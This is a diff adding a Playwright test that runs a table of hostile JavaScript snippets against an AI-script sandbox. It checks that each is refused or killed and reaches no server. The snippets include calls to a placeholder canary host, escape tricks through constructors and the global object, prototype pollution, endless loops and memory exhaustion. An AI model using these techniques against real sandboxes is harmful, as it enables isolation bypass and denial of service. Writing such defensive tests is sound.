@@ -1,0 +1,153 @@
+// The escape table of the AI sandbox: every hostile script ends without success (refused,
+// failed or killed), reaches no server, leaves the window's canaries and timer alone, and the
+// next job in the sandbox succeeds.
+import { expect, test, type Page } from '@playwright/test';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { StaticServer } from '../main/shell/staticServer.ts';
+import { SANDBOX_WORKER_CSP } from '../app/lighting/ai/sandboxPolicy.ts';
+import { buildSandboxHarness, serveSandboxHarness } from './support/sandboxHarness.ts';
+
+let site: StaticServer;
+let canary: Server;
+let canaryUrl = '';
+const hits: string[] = [];
+
+test.beforeAll(async () => {
+  await buildSandboxHarness();
+  site = await serveSandboxHarness();
+  canary = createServer((req, res) => {
+    hits.push(`${req.method} ${req.url}`);
+    res.writeHead(200, { 'access-control-allow-origin': '*', 'content-type': 'text/javascript' }).end('postMessage("escaped")');
+  });
+  await new Promise<void>((r) => canary.listen(0, '127.0.0.1', () => r()));
+  canaryUrl = `http://127.0.0.1:${(canary.address() as AddressInfo).port}`;
+});
+
+test.afterAll(async () => {
+  await site?.close();
+  await new Promise<void>((r) => (canary ? canary.close(() => r()) : r()));
+});
+
+// Each row's script. CANARY stands for the canary server's address. Rows that get past the
+// name check reach the locked realm; none of them may emit a frame that survives.
+const ROWS: Array<[group: string, name: string, code: string]> = [
+  ['network', 'fetch', `fetch("CANARY/fetch"); emitFrame(10);`],
+  ['network', 'XMLHttpRequest', `const x = new XMLHttpRequest(); x.open("GET", "CANARY/xhr"); x.send(); emitFrame(10);`],
+  ['network', 'WebSocket', `new WebSocket("ws://CANARY_HOST/ws"); emitFrame(10);`],
+  ['network', 'EventSource', `new EventSource("CANARY/es"); emitFrame(10);`],
+  ['network', 'importScripts', `importScripts("CANARY/is.js"); emitFrame(10);`],
+  ['network', 'import()', `import("CANARY/dyn.js"); emitFrame(10);`],
+  ['network', 'computed global fetch', `const g = [emitFrame][0]; const k = "fe" + "tch"; (g[k] || Reflect.get(Object.getPrototypeOf(g), "con" + "structor"))("CANARY/c"); emitFrame(10);`],
+  ['network', 'navigator.sendBeacon', `navigator.sendBeacon("CANARY/beacon"); emitFrame(10);`],
+  ['network', 'WebTransport', `new WebTransport("https://CANARY_HOST/wt"); emitFrame(10);`],
+  ['storage', 'localStorage', `localStorage.setItem("canary", "broken"); emitFrame(10);`],
+  ['storage', 'sessionStorage', `sessionStorage.setItem("x", "1"); emitFrame(10);`],
+  ['storage', 'indexedDB', `indexedDB.open("x"); emitFrame(10);`],
+  ['storage', 'caches', `caches.open("x"); emitFrame(10);`],
+  ['DOM and host', 'document', `document.title = "broken"; emitFrame(10);`],
+  ['DOM and host', 'self / globalThis', `globalThis.__canary = 1; self.postMessage({ id: 1 }); emitFrame(10);`],
+  ['DOM and host', 'forged answer via postMessage', `postMessage({ id: 999, result: { success: true } }); emitFrame(10);`],
+  ['DOM and host', 'close', `close(); emitFrame(10);`],
+  ['DOM and host', 'this of a sloppy function', `const g = (function () { return this; })(); g.fetch("CANARY/this"); emitFrame(10);`],
+  ['code building', '(0,eval)', `(0, eval)("fetch('CANARY/eval')"); emitFrame(10);`],
+  ['code building', 'Function', `Function("return fetch")()("CANARY/fn"); emitFrame(10);`],
+  ['code building', '({}).constructor.constructor', `({}).constructor.constructor("return this")().fetch("CANARY/cc"); emitFrame(10);`],
+  ['code building', 'computed constructor of a plain function', `const F = emitFrame["con" + "structor"]; F("return this")().fetch("CANARY/pf"); emitFrame(10);`],
+  ['code building', 'async function constructor', `const A = Reflect.getPrototypeOf(async () => {})["con" + "structor"]; A("await 0")(); emitFrame(10);`],
+  ['code building', 'generator constructor via descriptor', `const d = Object.getOwnPropertyDescriptor(Object.getPrototypeOf(function* () {}), "con" + "structor"); (d.value || d.get())("yield 1"); emitFrame(10);`],
+  ['code building', 'async generator constructor via Reflect.construct', `Reflect.construct(Reflect.getPrototypeOf(async function* () {})["con" + "structor"], ["yield 1"]); emitFrame(10);`],
+  ['code building', 'WebAssembly', `WebAssembly.compile(new Uint8Array([0, 97, 115, 109, 1, 0, 0, 0])); emitFrame(10);`],
+  ['code building', 'Worker', `new Worker("CANARY/w.js"); emitFrame(10);`],
+  ['code building', 'string timer', `setTimeout("fetch('CANARY/t')", 0); emitFrame(10);`],
+  ['timers and deferred callbacks', 'setInterval', `setInterval(() => 0, 1); emitFrame(10);`],
+  ['timers and deferred callbacks', 'queueMicrotask', `queueMicrotask(() => 0); emitFrame(10);`],
+  ['timers and deferred callbacks', 'frames emitted from a promise callback', `Promise.resolve().then(() => { for (let i = 0; i < 3; i++) emitFrame(10); });`],
+  ['timers and deferred callbacks', 'frames emitted from an async function after await', `(async () => { await 0; emitFrame(10); emitFrame(10); })();`],
+  ['timers and deferred callbacks', 'endless loop after the answer', `Promise.resolve().then(() => { for (;;) {} });`],
+  ['timers and deferred callbacks', 'FinalizationRegistry', `new FinalizationRegistry(() => 0).register({}, 1); emitFrame(10);`],
+  ['timers and deferred callbacks', 'Atomics.waitAsync', `Atomics.waitAsync(new Int32Array(new SharedArrayBuffer(4)), 0, 0); emitFrame(10);`],
+  ['prototype pollution', 'Array.prototype.push', `Array.prototype.push = function () { return 0; }; emitFrame(10);`],
+  ['prototype pollution', 'Object.prototype property', `Object.prototype.polluted = 1; emitFrame(10);`],
+  ['prototype pollution', 'defineProperty on a typed array prototype', `Object.defineProperty(Reflect.getPrototypeOf(Uint8Array.prototype), "length", { get: () => 0 }); emitFrame(10);`],
+  ['prototype pollution', 'Error.prepareStackTrace', `Error.prepareStackTrace = (e, s) => s; emitFrame(10);`],
+  ['prototype pollution', 'JSON.stringify replaced', `JSON.stringify = () => "{}"; emitFrame(10);`],
+  ['prototype pollution', 'setPrototypeOf of the global chain', `Object.setPrototypeOf(Object.prototype, {}); emitFrame(10);`],
+  ['endless loops', 'for (;;)', `for (;;) {}`],
+  ['endless loops', 'in a draw callback', `emitFrame(10, () => { while (true) {} });`],
+  ['endless loops', 'recursion', `const f = () => f(); f();`],
+  ['endless loops', 'emitting without end', `for (;;) emitFrame(10);`],
+  ['huge allocations', 'typed array of 4 GiB', `new Uint8Array(2 ** 32); emitFrame(10);`],
+  ['huge allocations', 'string of 1 GiB', `"x".repeat(2 ** 30); emitFrame(10);`],
+  ['huge allocations', 'growing arrays until memory ends', `const keep = []; for (;;) keep.push(new Float64Array(1 << 24));`],
+  ['huge allocations', 'growing plain arrays until the heap ends', `const keep = []; for (;;) keep.push(new Array(1 << 20).fill(0.5));`],
+  ['huge allocations', 'huge canvas asked for', `emitFrame(10); emitFrame(10);`],
+];
+
+async function open(page: Page): Promise<void> {
+  await page.goto(`${site.origin}/index.html`);
+  await page.waitForFunction(() => (window as any).__sandbox && (window as any).__ticks > 2);
+}
+
+test('the worker script is served with its locked-down policy', async ({ request }) => {
+  const r = await request.get(`${site.origin}/aiSandboxWorker.js`);
+  expect(r.headers()['content-security-policy']).toBe(SANDBOX_WORKER_CSP);
+  const page = await request.get(`${site.origin}/harness.js`);
+  expect(page.headers()['content-security-policy']).toBeUndefined();
+});
+
+test('the sample effects and a plain script run in the sandbox', async ({ page }) => {
+  await open(page);
+  const r = await page.evaluate(async () => {
+    const s = (window as any).__sandbox;
+    const out = [];
+    for (const sample of s.samples) out.push({ label: sample.labelKey, want: sample.frameCount, got: await s.run(sample.javascript, 1200, { maxFrames: 30 }) });
+    out.push({ label: 'plain', want: 2, got: await s.run('emitFrame(50, (f) => f.clear(0xff0000)); emitFrame(50);') });
+    return out;
+  });
+  for (const row of r) {
+    expect(row.got, row.label).toMatchObject({ settled: 'answered', success: true, frames: row.want });
+  }
+  expect(r.at(-1)!.got.firstKey.rgb).toBe(0xff0000);
+});
+
+test('escape table: every hostile script fails or is killed, reaches nothing, and the next job succeeds', async ({ page }) => {
+  test.setTimeout(240_000);
+  await open(page);
+  const table: string[] = [];
+  let escapes = 0;
+  for (const [group, name, raw] of ROWS) {
+    const code = raw.replaceAll('CANARY_HOST', canaryUrl.replace('http://', '')).replaceAll('CANARY', canaryUrl);
+    const extra = name === 'huge canvas asked for' ? { renderWidth: 1e6, renderHeight: 1e6 } : undefined;
+    const before = hits.length;
+    const r = await page.evaluate(async ([c, x]) => (window as any).__sandbox.run(c, 200, x ?? undefined), [code, extra] as const);
+    // give any stray request a moment to arrive
+    await page.waitForTimeout(50);
+    const state = await page.evaluate(async () => {
+      const w = window as any;
+      const t0 = w.__ticks;
+      await new Promise((res) => setTimeout(res, 120));
+      return { canary: w.__canary?.value, storage: localStorage.getItem('canary'), title: document.title, ticking: w.__ticks > t0, polluted: ({} as any).polluted, push: Array.prototype.push.toString().includes('native') };
+    });
+    const next = await page.evaluate(async () => (window as any).__sandbox.run('emitFrame(20, (f) => f.clear(0x00ff00));', 500));
+    const reached = hits.length - before;
+    const hugeCanvasCapped = name === 'huge canvas asked for' && r.success === true && r.size[0] * r.size[1] <= 512 * 512;
+    const ok =
+      (r.success === false || hugeCanvasCapped) &&
+      reached === 0 &&
+      state.canary === 'intact' &&
+      state.storage === 'intact' &&
+      state.title === 'sandbox harness' &&
+      state.ticking &&
+      state.polluted === undefined &&
+      state.push &&
+      next.success === true &&
+      next.firstKey?.rgb === 0x00ff00;
+    if (!ok) escapes++;
+    table.push(`${ok ? 'ok    ' : 'ESCAPE'} | ${group} | ${name} | ${r.settled}: ${String(r.error ?? (hugeCanvasCapped ? `capped to ${r.size.join(' x ')}` : 'success')).slice(0, 90)} | requests ${reached} | next job ${next.success ? 'ok' : next.error}`);
+  }
+  test.info().annotations.push({ type: 'escape table', description: '\n' + table.join('\n') });
+  console.log(table.join('\n'));
+  expect(hits).toEqual([]);
+  expect(escapes, table.join('\n')).toBe(0);
+});
